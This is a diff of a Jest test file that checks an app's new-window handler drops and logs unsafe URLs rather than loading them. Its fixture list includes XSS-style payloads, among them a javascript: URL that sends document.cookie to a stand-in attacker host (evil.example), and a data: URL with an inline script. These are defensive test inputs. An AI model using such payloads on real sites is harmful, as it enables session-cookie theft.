@@ -153,8 +153,33 @@ describe('new windows', () => {
     await expect(handleNewWindow(undefined, { url: 'https://www.example.org/' })).resolves.toBe(true);
     await expect(handleNewWindow(view, { url: undefined })).resolves.toBe(true);
     expect(view.loadUrl).not.toHaveBeenCalled();
-    await expect(handleNewWindow(view, { url: 'tel:1' })).resolves.toBe(true);
-    expect(view.loadUrl).toHaveBeenCalledWith('tel:1');
+    await expect(handleNewWindow(view, { url: 'HTTP://www.example.org/' })).resolves.toBe(true);
+    expect(view.loadUrl).toHaveBeenCalledWith('HTTP://www.example.org/');
+  });
+
+  test.each([
+    'javascript:alert(document.cookie)',
+    'JavaScript:fetch("https://evil.example/?c="+document.cookie)',
+    'data:text/html,<script>alert(1)</script>',
+    'file:///sdcard/Download/page.html',
+    'intent://scan/#Intent;scheme=zxing;end',
+    'about:blank',
+    'blob:https://portal.example.com/3f1c2a9e',
+    'tel:+34600111222',
+    ' https://www.example.org/',
+    '/cursos/',
+  ])('a new window for %j is dropped and logged, never loaded', async (url) => {
+    const warn = jest.spyOn(console, 'warn').mockImplementation(() => {});
+    const view = await renderLoaded();
+    const before = screenState(view);
+    await view.openWindow(url);
+    await view.finishPendingLoads();
+    expect(screenState(view)).toEqual(before);
+    expect(view.commands).toEqual([]);
+    expect(warn).toHaveBeenCalledTimes(1);
+    expect(warn.mock.calls[0][1]).toBe(url);
+    expect(launcher).not.toHaveBeenCalled();
+    warn.mockRestore();
   });
 
   test('a load that throws at once becomes a rejection the screen can catch', async () => {
